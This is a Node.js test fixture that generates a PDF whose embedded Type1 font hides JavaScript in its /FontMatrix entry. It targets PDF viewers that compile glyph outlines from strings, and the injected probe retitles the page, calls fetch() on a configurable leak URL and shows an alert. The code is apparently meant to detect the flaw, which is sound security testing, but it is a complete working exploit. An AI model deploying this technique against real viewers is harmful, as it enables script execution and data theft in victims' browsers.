// A one-page PDF whose embedded Type1 font has script in its /FontMatrix.
// A viewer that turns glyph outlines into code by string building runs it
// when it needs the outlines, which text render mode 7 (add to the clipping
// path) forces. The script retitles the top page, asks `leakUrl` and opens an
// alert: a test sees any of the three.
'use strict';

// Type1 encryption (eexec and charstrings): r' = (c + r) * 52845 + 22719.
function encrypt(plain, r) {
  const out = Buffer.alloc(plain.length + 4);
  const all = Buffer.concat([Buffer.from([0x31, 0x41, 0x59, 0x26]), plain]);
  for (let i = 0; i < all.length; i++) {
    const c = all[i] ^ (r >> 8);
    out[i] = c;
    r = ((c + r) * 52845 + 22719) & 0xffff;
  }
  return out;
}

// Type1 charstring numbers and operators.
function charstring(ops) {
  const bytes = [];
  for (const op of ops) {
    if (typeof op === 'string') {
      bytes.push({ hsbw: 13, rmoveto: 21, rlineto: 5, closepath: 9, endchar: 14 }[op]);
    } else if (op >= -107 && op <= 107) {
      bytes.push(op + 139);
    } else if (op >= 108 && op <= 1131) {
      bytes.push(((op - 108) >> 8) + 247, (op - 108) & 0xff);
    } else if (op >= -1131 && op <= -108) {
      bytes.push(((-op - 108) >> 8) + 251, (-op - 108) & 0xff);
    } else {
      throw new Error('number out of range: ' + op);
    }
  }
  return encrypt(Buffer.from(bytes), 4330);
}

function fontProgram() {
  // No /FontMatrix in the program itself, so the font dictionary's is used.
  const clear = Buffer.from(
    '%!PS-AdobeFont-1.0: Probe 001\n' +
    '11 dict begin\n' +
    '/FontName /Probe def\n' +
    '/PaintType 0 def\n' +
    '/FontType 1 def\n' +
    '/FontBBox {0 0 1000 1000} readonly def\n' +
    '/Encoding 256 array 0 1 255 {1 index exch /.notdef put} for dup 65 /A put readonly def\n' +
    'currentdict end\n' +
    'currentfile eexec\n', 'latin1');
  const glyphs = {
    '.notdef': charstring([0, 500, 'hsbw', 'endchar']),
    A: charstring([0, 1000, 'hsbw', 100, 100, 'rmoveto', 800, 0, 'rlineto', 0, 800, 'rlineto', -800, 0, 'rlineto',
      'closepath', 'endchar']),
  };
  const parts = [Buffer.from(
    'dup /Private 8 dict dup begin\n' +
    '/RD {string currentfile exch readstring pop} executeonly def\n' +
    '/ND {noaccess def} executeonly def\n' +
    '/NP {noaccess put} executeonly def\n' +
    '/MinFeature {16 16} def\n' +
    '/password 5839 def\n' +
    '/BlueValues [] def\n' +
    '2 index /CharStrings 2 dict dup begin\n', 'latin1')];
  for (const [name, cs] of Object.entries(glyphs)) {
    parts.push(Buffer.from(`/${name} ${cs.length} RD `, 'latin1'), cs, Buffer.from(' ND\n', 'latin1'));
  }
  parts.push(Buffer.from('end\nend\nreadonly put\nnoaccess put\ndup /FontName get exch definefont pop\n' +
    'mark currentfile closefile\n', 'latin1'));
  const secret = encrypt(Buffer.concat(parts), 55665);
  return { clear, secret };
}

// PDF literal strings take "(", ")" and "\" escaped.
function pdfString(s) { return '(' + s.replace(/[\\()]/g, c => '\\' + c) + ')'; }

function scriptFontPdf(leakUrl) {
  const script = `0); top.document.title = 'script ran'; fetch('${leakUrl}'); alert('script ran'); (0`;
  const { clear, secret } = fontProgram();
  const content = Buffer.from('BT /F1 120 Tf 7 Tr 30 40 Td (A) Tj ET\n', 'latin1');
  const objects = [
    '<< /Type /Catalog /Pages 2 0 R >>',
    '<< /Type /Pages /Kids [3 0 R] /Count 1 >>',
    '<< /Type /Page /Parent 2 0 R /MediaBox [0 0 200 200] /Resources << /Font << /F1 4 0 R >> >> /Contents 5 0 R >>',
    '<< /Type /Font /Subtype /Type1 /BaseFont /Probe /FirstChar 65 /LastChar 65 /Widths [1000] ' +
      `/FontDescriptor 6 0 R /FontMatrix [0.001 0 0 0.001 0 ${pdfString(script)}] >>`,
    [`<< /Length ${content.length} >>\nstream\n`, content, '\nendstream'],
    '<< /Type /FontDescriptor /FontName /Probe /Flags 32 /FontBBox [0 0 1000 1000] /ItalicAngle 0 ' +
      '/Ascent 1000 /Descent 0 /CapHeight 1000 /StemV 80 /FontFile 7 0 R >>',
    [`<< /Length ${clear.length + secret.length} /Length1 ${clear.length} /Length2 ${secret.length} /Length3 0 >>\nstream\n`,
      clear, secret, '\nendstream'],
  ];
  const chunks = [Buffer.from('%PDF-1.4\n%\xE2\xE3\xCF\xD3\n', 'latin1')];
  let size = chunks[0].length;
  const offsets = [];
  objects.forEach((body, i) => {
    offsets.push(size);
    const pieces = [`${i + 1} 0 obj\n`].concat(body, '\nendobj\n');
    for (const p of pieces) {
      const b = Buffer.isBuffer(p) ? p : Buffer.from(p, 'latin1');
      chunks.push(b);
      size += b.length;
    }
  });
  let xref = `xref\n0 ${objects.length + 1}\n0000000000 65535 f \n`;
  for (const o of offsets) xref += String(o).padStart(10, '0') + ' 00000 n \n';
  xref += `trailer\n<< /Size ${objects.length + 1} /Root 1 0 R >>\nstartxref\n${size}\n%%EOF\n`;
  chunks.push(Buffer.from(xref, 'latin1'));
  return Buffer.concat(chunks);
}

module.exports = { scriptFontPdf };

if (require.main === module) {
  process.stdout.write(scriptFontPdf(process.argv[2] || 'http://127.0.0.1:9/leak'));
}
